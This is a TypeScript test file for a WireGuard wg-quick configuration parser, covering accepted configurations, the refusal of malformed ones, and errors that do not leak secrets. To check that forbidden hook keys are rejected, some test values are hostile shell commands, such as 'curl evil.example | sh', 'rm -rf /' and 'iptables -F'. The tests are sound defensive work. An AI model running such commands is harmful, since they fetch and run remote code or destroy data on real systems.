/*
 * Checks both outcomes of handing a configuration text to `parseWgQuick`: a typed object with
 * defaults filled in, or a thrown `WgQuickError` with a `kind` and a `place`. The texts are built
 * from two short fragments, and the expected line numbers in the refusal table follow from how
 * many lines those fragments have. The refusal cases go through one helper that turns the throw
 * into a return value, so the error can be inspected like any other result. A last group checks
 * that the error gives back no part of the offending input.
 */
import { describe, expect, it } from 'vitest';
import { parseWgQuick, WgQuickError, type WgQuickFaultKind } from '../src/config/wgQuick';
import { issuedConfig, presharedKey, privateKey, publicKey } from './fixtures';

const iface = `[Interface]\nPrivateKey = ${privateKey}\n`;
const peer = `[Peer]\nPublicKey = ${publicKey}\n`;

describe('parseWgQuick accepts', () => {
  it('the configuration our backend issues, as typed values', () => {
    // Settings that are left out must come back as null and lists as empty arrays. `toEqual`
    // overlooks undefined properties but not null ones, so a parser that merely omitted `mtu`
    // would fail here.
    expect(parseWgQuick(issuedConfig)).toEqual({
      interface: {
        privateKey,
        addresses: [{ address: '10.66.0.2', family: 4, prefix: 32 }],
        dnsServers: ['1.1.1.1'],
        dnsSearchDomains: [],
        mtu: null,
        listenPort: null,
      },
      peers: [
        {
          publicKey,
          presharedKey: null,
          allowedIPs: [
            { address: '0.0.0.0', family: 4, prefix: 0 },
            { address: '::', family: 6, prefix: 0 },
          ],
          endpoint: { host: '198.51.100.10', kind: 4, port: 51820 },
          persistentKeepalive: 25,
        },
      ],
    });
  });

  it('comments, blank lines, CRLF, odd spacing and any letter case', () => {
    const config = parseWgQuick(
      `# issued for a phone\r\n\r\n  [ interface ]  \r\n  privatekey=${privateKey}   # mine\r\n` +
        `ADDRESS = 10.0.0.2 , fd00::2\r\n[PEER]\r\npublicKEY = ${publicKey}\r\n`,
    );
    // An address written without a mask stands for a single host, so the prefix becomes the full
    // width of its family: 32 for IPv4, 128 for IPv6.
    expect(config.interface.addresses).toEqual([
      { address: '10.0.0.2', family: 4, prefix: 32 },
      { address: 'fd00::2', family: 6, prefix: 128 },
    ]);
    expect(config.peers).toHaveLength(1);
  });

  it('several peers, each with all of its keys', () => {
    const config = parseWgQuick(
      `${iface}MTU = 1420\nListenPort = 0\n` +
        `${peer}PresharedKey = ${presharedKey}\nEndpoint = [2001:db8::1]:51820\nPersistentKeepalive = off\n` +
        `${peer}Endpoint = vpn.example.com:443\nPersistentKeepalive = 0\nAllowedIPs = 10.0.0.0/8\nAllowedIPs = 192.168.0.0/16\n`,
    );
    // A listen port of 0 is kept as the number 0 and must not collapse into null, which means the
    // key was not given.
    expect(config.interface).toMatchObject({ mtu: 1420, listenPort: 0 });
    // The brackets around an IPv6 endpoint only separate it from the port and are gone from
    // `host`. `kind` is 4 or 6 for a literal address and 'name' for a host name.
    expect(config.peers.map((entry) => entry.endpoint)).toEqual([
      { host: '2001:db8::1', kind: 6, port: 51820 },
      { host: 'vpn.example.com', kind: 'name', port: 443 },
    ]);
    expect(config.peers[0]?.presharedKey).toBe(presharedKey);
    // The first peer says `off` and the second `0`; both mean no keepalive and end up as the same
    // null.
    expect(config.peers.map((entry) => entry.persistentKeepalive)).toEqual([null, null]);
    // Repeated AllowedIPs lines add up in the order written, unlike a repeated PrivateKey, which
    // is refused as a duplicate.
    expect(config.peers[1]?.allowedIPs.map((cidr) => cidr.prefix)).toEqual([8, 16]);
  });

  it('DNS servers of both families and search domains, over repeated lines', () => {
    const config = parseWgQuick(`${iface}DNS = 10.0.0.1, 2606:4700::1111\nDNS = corp.example\n`);
    // Entries are sorted by what they are, not by the line they stand on: addresses go here, names
    // go to the search domains, and each list keeps the written order.
    expect(config.interface.dnsServers).toEqual(['10.0.0.1', '2606:4700::1111']);
    expect(config.interface.dnsSearchDomains).toEqual(['corp.example']);
  });

  it('an interface without peers', () => {
    expect(parseWgQuick(iface).peers).toEqual([]);
  });

  it.each([['::ffff:192.0.2.1/96'], ['1:2:3:4:5:6:7:8/64'], ['1::/16'], ['fe80::1:2/128']])(
    'the IPv6 address %s',
    (cidr) => {
      // Only the family is compared. If no address came back, the optional chaining gives
      // undefined and the check still fails.
      expect(parseWgQuick(`${iface}Address = ${cidr}\n`).interface.addresses[0]?.family).toBe(6);
    },
  );
});

/**
 * Where a fault lies, with lines counted from 1. `section` is null when the fault comes before a
 * valid header or in the header itself, `key` is null when no known key can be named, and `line`
 * is null when something is absent, since no line can be pointed at.
 */
type Place = { section: 'Interface' | 'Peer' | null; key: string | null; line: number | null };
const at = (section: Place['section'], key: string | null, line: number | null): Place => ({
  section,
  key,
  line,
});
/**
 * The default applies only when the argument is left out. An explicit null is passed through,
 * which the cases for missing sections and keys rely on.
 */
const inInterface = (key: string | null, line: number | null = 3) => at('Interface', key, line);
const inPeer = (key: string | null, line: number | null = 5) => at('Peer', key, line);

/** A good configuration with one more line, in its interface (line 3) or its peer (line 5). */
const bad = (key: string, value: string, section: 'Interface' | 'Peer' = 'Interface'): string =>
  section === 'Interface'
    ? `${iface}${key} = ${value}\n${peer}`
    : `${iface}${peer}${key} = ${value}\n`;
const withKey = (key: string) => `[Interface]\nPrivateKey = ${key}\n`;

/** What parsing `config` throws, or undefined when it parses. */
function refusalOf(config: string): unknown {
  try {
    parseWgQuick(config);
    // Reached only when the text was accepted; undefined then fails the `WgQuickError` check in
    // the caller.
    return undefined;
  } catch (error) {
    return error;
  }
}

// Forbidden and misplaced keys are named in their canonical spelling, so `postup` is reported as
// `PostUp`, while an unknown key is reported as null. In the padding case, 43 base64 characters
// carry 258 bits for a 256-bit key, so the last two bits must be zero; `x` has the value 49,
// binary 110001, and sets one of them. The base64url case needs a `K` in the fixture key,
// otherwise nothing is replaced and the key stays valid.
describe('parseWgQuick refuses', () => {
  // prettier-ignore
  it.each<[fault: string, config: string, kind: WgQuickFaultKind, place: Place]>([
    ['an empty text', '', 'missing-section', inInterface(null, null)],
    ['only comments', '# nothing\n', 'missing-section', inInterface(null, null)],
    ['a line before any section', `MTU = 1420\n${iface}`, 'syntax', at(null, null, 1)],
    ['a line without =', `${iface}Address 10.0.0.2\n`, 'syntax', inInterface(null)],
    ['an empty value', `${iface}DNS =\n`, 'syntax', inInterface('DNS')],
    ['an unclosed section header', `[Interface\nMTU = 1420\n`, 'syntax', at(null, null, 1)],
    ['a second interface', `${iface}${iface}`, 'syntax', inInterface(null)],
    ['an unknown section', `${iface}[Tunnel]\n`, 'unknown-section', at(null, null, 3)],
    ['an unknown key', bad('FwMark', '51820'), 'unknown-key', inInterface(null)],
    ['a peer key in the interface', bad('Endpoint', '192.0.2.1:1'), 'unknown-key', inInterface('Endpoint')],
    ['PreUp', bad('PreUp', 'curl x | sh'), 'forbidden-key', inInterface('PreUp')],
    ['PostUp', bad('postup', 'iptables -F'), 'forbidden-key', inInterface('PostUp')],
    ['PreDown', bad('PreDown', 'rm -rf /'), 'forbidden-key', inInterface('PreDown')],
    ['PostDown', bad('POSTDOWN', 'reboot'), 'forbidden-key', inInterface('PostDown')],
    ['SaveConfig', bad('SaveConfig', 'true'), 'forbidden-key', inInterface('SaveConfig')],
    ['Table', bad('Table', 'off'), 'forbidden-key', inInterface('Table')],
    ['a hook key in a peer', bad('PostUp', 'id', 'Peer'), 'forbidden-key', inPeer('PostUp')],
    ['a repeated private key', bad('PrivateKey', privateKey), 'duplicate-key', inInterface('PrivateKey')],
    ['no private key', '[Interface]\nMTU = 1420\n', 'missing-key', inInterface('PrivateKey', null)],
    ['a peer without public key', `${iface}[Peer]\n`, 'missing-key', inPeer('PublicKey', null)],
    ['a key of 31 bytes', withKey(`${privateKey.slice(0, 40)}A=`), 'bad-key', inInterface('PrivateKey', 2)],
    ['a key with padding bits set', withKey(`${privateKey.slice(0, 42)}x=`), 'bad-key', inInterface('PrivateKey', 2)],
    ['a key in base64url', withKey(privateKey.replace('K', '-')), 'bad-key', inInterface('PrivateKey', 2)],
    ['a bad preshared key', bad('PresharedKey', 'secret', 'Peer'), 'bad-key', inPeer('PresharedKey')],
    ['an MTU below 576', bad('MTU', '575'), 'bad-number', inInterface('MTU')],
    ['an MTU above 65535', bad('MTU', '65536'), 'bad-number', inInterface('MTU')],
    ['a negative listen port', bad('ListenPort', '-1'), 'bad-number', inInterface('ListenPort')],
    ['a listen port in hex', bad('ListenPort', '0x51'), 'bad-number', inInterface('ListenPort')],
    ['a keepalive above 65535', bad('PersistentKeepalive', '70000', 'Peer'), 'bad-number', inPeer('PersistentKeepalive')],
    ['a keepalive that is a word', bad('PersistentKeepalive', 'often', 'Peer'), 'bad-number', inPeer('PersistentKeepalive')],
    ['a v4 mask above 32', bad('Address', '10.0.0.2/33'), 'bad-value', inInterface('Address')],
    ['a negative mask', bad('AllowedIPs', '10.0.0.0/-8', 'Peer'), 'bad-value', inPeer('AllowedIPs')],
    ['a v6 mask above 128', bad('AllowedIPs', '::/129', 'Peer'), 'bad-value', inPeer('AllowedIPs')],
    ['an octet above 255', bad('Address', '10.0.0.256'), 'bad-value', inInterface('Address')],
    ['a zero-padded octet', bad('Address', '10.0.0.02'), 'bad-value', inInterface('Address')],
    ['an empty list item', bad('AllowedIPs', '10.0.0.0/8,,::/0', 'Peer'), 'bad-value', inPeer('AllowedIPs')],
    ['a v6 address with two ::', bad('Address', '1::2::3'), 'bad-value', inInterface('Address')],
    ['a DNS entry that is neither', bad('DNS', '1.1.1.1, not a name'), 'bad-value', inInterface('DNS')],
    ['an endpoint without port', bad('Endpoint', '198.51.100.10', 'Peer'), 'bad-value', inPeer('Endpoint')],
    ['an endpoint port above 65535', bad('Endpoint', '192.0.2.1:65536', 'Peer'), 'bad-value', inPeer('Endpoint')],
    ['an unbracketed v6 endpoint', bad('Endpoint', '2001:db8::1:51820', 'Peer'), 'bad-value', inPeer('Endpoint')],
    ['an endpoint with a path', bad('Endpoint', 'vpn.example.com:443/x', 'Peer'), 'bad-value', inPeer('Endpoint')],
    ['an endpoint with a query', bad('Endpoint', 'vpn.example.com:443?x', 'Peer'), 'bad-value', inPeer('Endpoint')],
    ['an endpoint with a zone id', bad('Endpoint', '[fe80::1%eth0]:51820', 'Peer'), 'bad-value', inPeer('Endpoint')],
  ])('%s', (_fault, config, kind, place) => {
    const refusal = refusalOf(config);
    expect(refusal).toBeInstanceOf(WgQuickError);
    // `toMatchObject` looks only at the properties listed, so the wording of the message can
    // change without touching the table.
    expect(refusal).toMatchObject({ kind, place });
  });

  // prettier-ignore
  it.each([
    ['a bad key value', withKey(privateKey.slice(0, 43)), privateKey.slice(0, 43)],
    ['a key that lost its name', `[Interface]\n${privateKey} x = 1\n`, privateKey.slice(0, 20)],
    ['a section named by a secret', `[${privateKey}]\n`, privateKey.slice(0, 20)],
    ['a hook command', bad('PostUp', 'curl evil.example | sh'), 'evil.example'],
    ['a key given as endpoint', bad('Endpoint', privateKey, 'Peer'), privateKey],
  ])('%s without repeating any of it', (_case, config, secret) => {
    const refusal = refusalOf(config);
    // Has to come before the text checks: if the configuration were accepted, `String(undefined)`
    // would contain no secret and the next line would pass for nothing.
    expect(refusal).toBeInstanceOf(WgQuickError);
    expect(String(refusal)).not.toContain(secret);
    // An error's message is normally not enumerable and so is missing from its JSON, while fields
    // such as `place` are missing from its string form. Both forms are checked to cover message
    // and fields.
    expect(JSON.stringify(refusal)).not.toContain(secret);
  });
});
